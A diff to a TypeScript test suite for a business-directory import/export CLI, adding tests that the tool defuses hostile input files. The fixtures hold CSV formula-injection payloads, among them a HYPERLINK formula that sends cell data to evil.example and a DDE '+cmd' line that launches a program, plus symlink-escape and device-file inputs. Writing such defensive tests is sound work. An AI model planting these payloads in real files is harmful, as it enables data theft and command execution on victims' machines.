@@ -2,7 +2,7 @@
 // this run: import from CSV and GeoJSON, the report of bad rows, re-import, replacing the directory
 // while it answers, listing requests, businesses, categories and the export's round trip.
 import assert from 'node:assert/strict';
-import { spawn } from 'node:child_process';
+import { spawn, spawnSync } from 'node:child_process';
 import fs from 'node:fs';
 import path from 'node:path';
 import { describe, it } from 'node:test';
@@ -41,7 +41,11 @@ interface Ran {
  * One of the operator's commands, run in this process on the store standing for `dbPath` with the
  * images beside it; a refusal is exit status 1 with its message, as the command line shows it.
  */
-const command = async (dbPath: string, args: string[]): Promise<Ran> => {
+const command = async (
+  dbPath: string,
+  args: string[],
+  extraEnv: NodeJS.ProcessEnv = {},
+): Promise<Ran> => {
   let stdout = '';
   let stderr = '';
   const postgres = storeUnderTest === 'postgres' ? await postgresFor(dbPath) : undefined;
@@ -54,7 +58,7 @@ const command = async (dbPath: string, args: string[]): Promise<Ran> => {
       out: (text) => (stdout += text),
       err: (text) => (stderr += text),
       tty: false,
-      env: { ...process.env, DATABASE_URL: postgres ?? '' },
+      env: { ...process.env, ...extraEnv, DATABASE_URL: postgres ?? '' },
     });
     return { status: 0, stdout, stderr };
   } catch (error) {
@@ -90,6 +94,7 @@ const directory = () => {
   const dir = tempDir();
   const dbPath = fixtureDatabase(dir, [fixtureBusiness()]);
   const tool = (...args: string[]) => command(dbPath, args);
+  const toolWith = (env: NodeJS.ProcessEnv, ...args: string[]) => command(dbPath, args, env);
   // As the operator types it, in a process of its own.
   const cli = (...args: string[]) =>
     runTool('service', [...args, '--db', dbPath, '--images', path.join(dir, 'images')]);
@@ -104,7 +109,7 @@ const directory = () => {
     registrations: await rows('SELECT * FROM registration ORDER BY id'),
   });
   const images = () => fs.readdirSync(path.join(dir, 'images'), { recursive: true }).sort();
-  return { dir, dbPath, tool, cli, rows, snapshot, images };
+  return { dir, dbPath, tool, toolWith, cli, rows, snapshot, images };
 };
 
 const write = (dir: string, name: string, text: string): string => {
@@ -387,6 +392,443 @@ describe('export', () => {
       (await d.snapshot()).business.map((b) => ({ ...b, external_id: undefined })),
       before.business.map((b) => ({ ...b, external_id: undefined })),
     );
+  });
+});
+
+describe('files made by someone hostile or careless', () => {
+  const quoteCell = (text: string) => `"${text.replace(/"/g, '""')}"`;
+  const line = (cells: Partial<Record<(typeof listingColumns)[number], string>>) =>
+    listingColumns.map((column) => quoteCell(cells[column] ?? '')).join(',');
+  const place = { latitude: '38.7223', longitude: '-9.1393', category: 'Cafés' };
+
+  it('exports formulas as text, warns of them on import, and the export imports back unchanged from another folder', async () => {
+    const d = directory();
+    // The demo business's pictures, as the service writes them.
+    for (const folder of ['', '200X200', '400X400', '700X700']) {
+      fs.mkdirSync(path.join(d.dir, 'images', folder), { recursive: true });
+      for (const name of [
+        'logo-restaurants-1.jpg',
+        'photo-restaurants-1.jpg',
+        'photo-restaurants-2.jpg',
+      ])
+        fs.copyFileSync(
+          path.join(fixtures, 'pictures', 'shop.jpg'),
+          path.join(d.dir, 'images', folder, name),
+        );
+    }
+    fs.mkdirSync(path.join(d.dir, 'in'));
+    fs.copyFileSync(
+      path.join(fixtures, 'pictures', 'shop.jpg'),
+      path.join(d.dir, 'in', 'shop.jpg'),
+    );
+    const file = write(
+      d.dir,
+      'in/formulas.csv',
+      [
+        header,
+        line({
+          ...place,
+          external_id: 'f1',
+          name: '=HYPERLINK("http://evil.example/?x="&A1,"Click me")',
+          address: "+cmd|' /C calc'!A0",
+          logo: 'shop.jpg',
+        }),
+        line({
+          ...place,
+          external_id: 'f2',
+          name: '@SUM(A1:A9)',
+          phone: '+1 555 0100',
+          open_time: '\t=1+1',
+          services: 'Delivery|=1+2',
+        }),
+        line({
+          ...place,
+          external_id: 'f3',
+          name: 'Plain',
+          closing_days: '-2+3',
+          longitude: '-9.5',
+        }),
+      ].join('\n'),
+    );
+    const imported = await d.tool('import', file);
+    assert.equal(imported.status, 0, imported.stderr);
+    const warnings = imported.stderr.split('\n').filter((l) => l.startsWith('warning: '));
+    assert.deepEqual(
+      warnings.map((l) => /^warning: (line \d+, column \w+): /.exec(l)?.[1]),
+      [
+        'line 2, column name',
+        'line 2, column address',
+        'line 3, column name',
+        'line 3, column open_time',
+        'line 3, column services',
+        'line 4, column closing_days',
+      ],
+    );
+    // Stored as given, the tab before the formula kept.
+    const [f2] = await d.rows<{ name: string; open_time: string; contact_no: string }>(
+      "SELECT name, open_time, contact_no FROM business WHERE external_id = 'f2'",
+    );
+    assert.deepEqual(f2, { name: '@SUM(A1:A9)', open_time: '\t=1+1', contact_no: '+1 555 0100' });
+
+    const exportedFile = path.join(d.dir, 'out.csv');
+    assert.equal((await d.tool('export', exportedFile)).status, 0);
+    const text = fs.readFileSync(exportedFile, 'utf8');
+    const cellsOf = (id: string) => {
+      const found = text.split('\n').find((l) => l.startsWith(`${id},`));
+      assert.ok(found, id);
+      return found;
+    };
+    assert.match(
+      cellsOf('f1'),
+      /^f1,"'=HYPERLINK\(""http:\/\/evil\.example\/\?x=""&A1,""Click me""\)",'\+cmd\|' \/C calc'!A0,/,
+    );
+    assert.match(
+      cellsOf('f2'),
+      /^f2,'@SUM\(A1:A9\),,'\+1 555 0100,38\.7223,-9\.1393,Cafés,'\t=1\+1,/,
+    );
+    assert.match(cellsOf('f2'), /,Delivery\|'=1\+2,/);
+    // Numbers stay numbers: a negative longitude is no formula.
+    assert.match(cellsOf('f3'), /^f3,Plain,,,38\.7223,-9\.5,Cafés,,,'-2\+3,/);
+    // No cell of the export starts with a formula sign.
+    for (const record of text.split('\n').slice(1).filter(Boolean))
+      for (const cell of record.split(','))
+        if (!/^-?\d/.test(cell)) assert.doesNotMatch(cell, /^"?[=+@\t\r-]/, record);
+
+    // Moved elsewhere, the export imports back to no change, pictures included.
+    const moved = path.join(tempDir(), 'moved.csv');
+    fs.copyFileSync(exportedFile, moved);
+    const before = await d.snapshot();
+    const back = await d.tool('import', moved);
+    assert.equal(back.status, 0, back.stderr);
+    assert.match(back.stdout, /0 added, 0 changed, 4 unchanged/);
+    assert.doesNotMatch(back.stderr, /warning/);
+    // The demo business takes the external id it was exported under; nothing else changes.
+    const after = await d.snapshot();
+    const withoutIds = (rows: Record<string, unknown>[]) =>
+      rows.map((b) => ({ ...b, external_id: undefined }));
+    assert.deepEqual(
+      { ...after, business: withoutIds(after.business) },
+      { ...before, business: withoutIds(before.business) },
+    );
+  });
+
+  it('reads pictures only from regular files, within the size allowed and the folders named', async () => {
+    const d = directory();
+    const folder = path.join(d.dir, 'in');
+    fs.mkdirSync(folder);
+    const outside = tempDir();
+    fs.copyFileSync(path.join(fixtures, 'pictures', 'shop.jpg'), path.join(outside, 'far.jpg'));
+    fs.symlinkSync(path.join(outside, 'far.jpg'), path.join(folder, 'link-out.jpg'));
+    fs.copyFileSync(path.join(fixtures, 'pictures', 'shop.jpg'), path.join(folder, 'near.jpg'));
+    fs.symlinkSync(path.join(folder, 'near.jpg'), path.join(folder, 'link-in.jpg'));
+    fs.mkdirSync(path.join(folder, 'a-folder.jpg'));
+    assert.equal(spawnSync('mkfifo', [path.join(folder, 'pipe.jpg')]).status, 0);
+    fs.writeFileSync(path.join(folder, 'big.jpg'), Buffer.alloc(2 << 20));
+    const cases: [string, RegExp][] = [
+      ['/dev/zero', /cannot read "\/dev\/zero": a device, not a picture file/],
+      ['/dev/urandom', /cannot read "\/dev\/urandom": a device, not a picture file/],
+      ['pipe.jpg', /cannot read "pipe\.jpg": a named pipe, not a picture file/],
+      ['a-folder.jpg', /cannot read "a-folder\.jpg": a folder, not a picture file/],
+      ['link-out.jpg', /cannot read "link-out\.jpg": a link to a file outside/],
+      ['big.jpg', /cannot read "big\.jpg": 2 MiB, larger than 1 MiB/],
+    ];
+    const file = write(
+      folder,
+      'pictures.csv',
+      [
+        header,
+        ...cases.map(([logo], i) => line({ ...place, external_id: `p${i}`, name: `P${i}`, logo })),
+      ].join('\n'),
+    );
+    const before = await d.snapshot();
+    const started = Date.now();
+    const refused = await d.toolWith({ TALLOWICK_PICTURE_MAX_MIB: '1' }, 'import', file);
+    assert.ok(Date.now() - started < 20_000, 'no picture is read without end');
+    assert.equal(refused.status, 1);
+    cases.forEach(([, message], i) =>
+      assert.match(
+        refused.stderr,
+        new RegExp(`^line ${i + 2}, column logo: ${message.source}`, 'm'),
+      ),
+    );
+    assert.deepEqual(await d.snapshot(), before);
+
+    // A link inside the folder is followed; so is one inside the folder --images-from names.
+    const good = write(
+      folder,
+      'good.csv',
+      [header, line({ ...place, external_id: 'g1', name: 'G', logo: 'link-in.jpg' })].join('\n'),
+    );
+    assert.equal((await d.tool('import', good)).status, 0);
+    const elsewhere = write(
+      tempDir(),
+      'from.csv',
+      [header, line({ ...place, external_id: 'g2', name: 'H', logo: 'link-in.jpg' })].join('\n'),
+    );
+    const from = await d.tool('import', elsewhere, '--images-from', folder);
+    assert.equal(from.status, 0, from.stderr);
+    // A pictures folder that is not there is told once.
+    const missing = await d.tool(
+      'import',
+      elsewhere,
+      '--images-from',
+      path.join(folder, 'nowhere'),
+    );
+    assert.equal(missing.status, 1);
+    assert.equal(missing.stderr.trim().split('\n').length, 1, missing.stderr);
+    assert.match(missing.stderr, /--images-from: there is no folder/);
+  });
+
+  it('refuses values that are not text, deep structures, text that is not UTF-8 and an endless header', async () => {
+    const d = directory();
+    const before = await d.snapshot();
+    // Written as text: JSON.stringify itself would not get through 200,000 levels.
+    const deep = `${'['.repeat(200_000)}1${']'.repeat(200_000)}`;
+    const feature = (properties: Record<string, unknown>, coordinates: unknown = [-9.1, 38.7]) => ({
+      type: 'Feature',
+      geometry: { type: 'Point', coordinates },
+      properties: { external_id: 'g', name: 'Shop', category: 'Cafés', ...properties },
+    });
+    const features = [
+      JSON.stringify(feature({ name: { first: 'Tasca' } })),
+      JSON.stringify(feature({ external_id: 'g2' }, ['DEEP', 38.7])).replace('"DEEP"', deep),
+      JSON.stringify(feature({ external_id: 'g3', phone: 21555 })),
+      JSON.stringify(feature({ external_id: 'g4', services: [['Delivery']] })),
+      JSON.stringify(feature({ external_id: 'g5', services: 'DEEP' })).replace('"DEEP"', deep),
+    ];
+    const geojson = write(
+      d.dir,
+      'types.geojson',
+      `{"type":"FeatureCollection","features":[${features.join(',')}]}`,
+    );
+    const types = await d.tool('import', geojson);
+    assert.equal(types.status, 1);
+    for (const expected of [
+      /^feature 1, column name: must be a text$/m,
+      /^feature 2, column longitude: the coordinates must be numbers$/m,
+      /^feature 3, column phone: must be a text, not a number$/m,
+      /^feature 4, column services: each service must be a text$/m,
+      /^feature 5, column services: each service must be a text$/m,
+    ])
+      assert.match(types.stderr, expected);
+    assert.doesNotMatch(types.stderr, /object Object|call stack/);
+
+    // A Latin-1 é in the name on line 2.
+    const [start, end] = row({
+      ...place,
+      category: 'Bars',
+      external_id: 'u1',
+      name: 'Caf\u0000',
+    }).split('\u0000');
+    const notUtf8 = path.join(d.dir, 'latin.csv');
+    fs.writeFileSync(
+      notUtf8,
+      Buffer.concat([
+        Buffer.from(`${header}\n${start}`),
+        Buffer.from([0xe9]),
+        Buffer.from(
+          `${end}\n${row({ ...place, category: 'Bars', external_id: 'u2', name: 'Bar' })}\n`,
+        ),
+      ]),
+    );
+    const refused = await d.tool('import', notUtf8);
+    assert.equal(refused.status, 1);
+    assert.match(refused.stderr, /^line 2: not UTF-8 text \(byte 0xe9\).*--encoding latin1/m);
+    assert.deepEqual(await d.snapshot(), before);
+    const asLatin = await d.tool('import', notUtf8, '--encoding', 'latin1');
+    assert.equal(asLatin.status, 0, asLatin.stderr);
+    const [u1] = await d.rows<{ name: string }>(
+      "SELECT name FROM business WHERE external_id = 'u1'",
+    );
+    assert.equal(u1.name, 'Café');
+
+    // A 200 MB first line (sparse on disk) is refused at once, and not echoed.
+    const huge = path.join(d.dir, 'huge.csv');
+    fs.writeFileSync(huge, `external_id,name,${'x'.repeat(100_000)}`);
+    fs.truncateSync(huge, 200 << 20);
+    const started = Date.now();
+    const headerRefused = await d.tool('import', huge);
+    assert.ok(Date.now() - started < 5000);
+    assert.equal(headerRefused.status, 1);
+    assert.match(headerRefused.stderr, /^line 1: the header line is longer than 64 KiB/m);
+    assert.ok(headerRefused.stderr.length < 500, `${headerRefused.stderr.length} characters`);
+    // An unknown column is quoted at most 200 characters long.
+    const wide = write(d.dir, 'wide.csv', `${header},${'y'.repeat(5000)}\n`);
+    const wideRefused = await d.tool('import', wide);
+    assert.match(wideRefused.stderr, /unknown column "y{200}…"/);
+    assert.ok(wideRefused.stderr.length < 1000);
+  });
+
+  it('takes "NA" and empty cells as absent in every optional column', async () => {
+    const d = directory();
+    const absent = {
+      address: 'NA',
+      phone: 'NA',
+      open_time: 'NA',
+      close_time: '',
+      closing_days: 'NA',
+      website: 'NA',
+      facebook: 'NA',
+      google: '',
+      linkedin: 'NA',
+      instagram: 'NA',
+      services: 'NA',
+      rating: 'NA',
+      logo: 'NA',
+      photos: 'NA',
+    };
+    const file = write(
+      d.dir,
+      'na.csv',
+      [header, line({ ...place, external_id: 'n1', name: 'Quiet Shop', ...absent })].join('\n'),
+    );
+    const imported = await d.tool('import', file);
+    assert.equal(imported.status, 0, imported.stderr);
+    const [stored] = await d.rows<Record<string, unknown>>(
+      "SELECT * FROM business WHERE external_id = 'n1'",
+    );
+    assert.deepEqual(
+      [
+        stored.location,
+        stored.contact_no,
+        stored.open_time,
+        stored.close_time,
+        stored.closing_days,
+        stored.website_url,
+        stored.logo,
+        stored.rating,
+      ],
+      ['', '', '', '', null, null, null, 0],
+    );
+  });
+});
+
+describe('a business however it was made', () => {
+  const absentDetail = {
+    business_logo: 'NA',
+    post_image_arr: 'NA',
+    open_time: 'NA',
+    close_time: 'NA',
+    opening_closing_days: 'NA',
+    contact_no: 'NA',
+    location: 'NA',
+    rating: 'NA',
+    website_url: 'NA',
+    facebook_url: 'NA',
+    google_url: 'NA',
+    instagram_url: 'NA',
+    linkedin_url: 'NA',
+    business_service_arr: 'NA',
+    business_photos_arr: 'NA',
+  };
+  const bare = {
+    logo: null,
+    location: '',
+    rating: 0,
+    contactNo: '',
+    openTime: '',
+    closeTime: '',
+    closingDays: null,
+    websiteUrl: null,
+    facebookUrl: null,
+    googleUrl: null,
+    linkedinUrl: null,
+    instagramUrl: null,
+    services: [],
+    photos: [],
+  };
+
+  it('answers "NA" for each field it lacks: seeded, imported, approved or corrected', async () => {
+    const dir = tempDir();
+    const dbPath = fixtureDatabase(dir, [
+      fixtureBusiness({ name: 'Seeded', latitude: 10, longitude: 10, ...bare }),
+      fixtureBusiness({ name: 'Full', latitude: 10.01, longitude: 10 }),
+    ]);
+    const tool = (...args: string[]) => command(dbPath, args);
+    const service = await startService({ dir, imagesDir: await sharedImages() });
+    try {
+      const file = path.join(dir, 'one.csv');
+      fs.writeFileSync(
+        file,
+        [
+          header,
+          row({
+            external_id: 'i1',
+            name: 'Imported',
+            latitude: '10.02',
+            longitude: '10',
+            category: 'Restaurants',
+          }),
+        ].join('\n'),
+      );
+      const imported = await tool('import', file, '--skip-bad');
+      assert.equal(imported.status, 0, imported.stderr);
+      assert.equal(
+        (
+          await service.post('register_business.php', {
+            company_name: 'Approved',
+            email: 'a@example.pt',
+            message: 'List us',
+          })
+        ).status,
+        200,
+      );
+      const [request] = JSON.parse((await tool('registrations', '--json')).stdout) as {
+        id: number;
+      }[];
+      const approved = await tool(
+        'approve',
+        String(request.id),
+        '--lat',
+        '10.03',
+        '--lng',
+        '10',
+        '--category',
+        'Restaurants',
+      );
+      assert.equal(approved.status, 0, approved.stderr);
+      const full = (
+        await storedRows<{ id: number }>(dbPath, "SELECT id FROM business WHERE name = 'Full'")
+      )[0].id;
+      const cleared = [
+        'address',
+        'phone',
+        'open-time',
+        'close-time',
+        'closing-days',
+        'website',
+        'facebook',
+        'google',
+        'linkedin',
+        'instagram',
+        'services',
+        'rating',
+        'logo',
+        'photos',
+      ].flatMap((option) => [`--${option}`, option === 'rating' ? 'NA' : '']);
+      const corrected = await tool('business', 'set', String(full), ...cleared);
+      assert.equal(corrected.status, 0, corrected.stderr);
+
+      const ids = await storedRows<{ id: number; name: string }>(
+        dbPath,
+        'SELECT id, name FROM business ORDER BY id',
+      );
+      const nearby = await service.get('home.php?latitude=10&longitude=10');
+      const listed = nearby.body.business_arr as Record<string, unknown>[];
+      for (const name of ['Seeded', 'Imported', 'Approved', 'Full']) {
+        const id = ids.find((b) => b.name === name)?.id;
+        const detail = await service.get(`get_all_business.php?business_id=${id}`);
+        assert.equal(detail.body.business_name, name);
+        for (const [field, value] of Object.entries(absentDetail))
+          assert.deepEqual(detail.body[field], value, `${name}: ${field}`);
+        const entry = listed.find((b) => b.business_id === id);
+        assert.ok(entry, name);
+        for (const field of ['business_logo', 'post_image_arr', 'location', 'contact_no', 'rating'])
+          assert.equal(entry[field], 'NA', `${name} in home.php: ${field}`);
+      }
+    } finally {
+      await service.stop();
+    }
   });
 });
 
@@ -740,7 +1182,16 @@ describe('listing requests', () => {
       );
       assert.match(outOfRange.stderr, /column latitude: 98 is out of range/);
       // A category the directory lacks is made only when asked for.
-      const unknown = await d.tool('approve', flor, '--lat', '38.7', '--lng', '-9.1', '--category', 'Padarias');
+      const unknown = await d.tool(
+        'approve',
+        flor,
+        '--lat',
+        '38.7',
+        '--lng',
+        '-9.1',
+        '--category',
+        'Padarias',
+      );
       assert.equal(unknown.status, 1);
       assert.match(unknown.stderr, /there is no category "Padarias".*--new-category/);
       assert.deepEqual(await d.snapshot(), before);
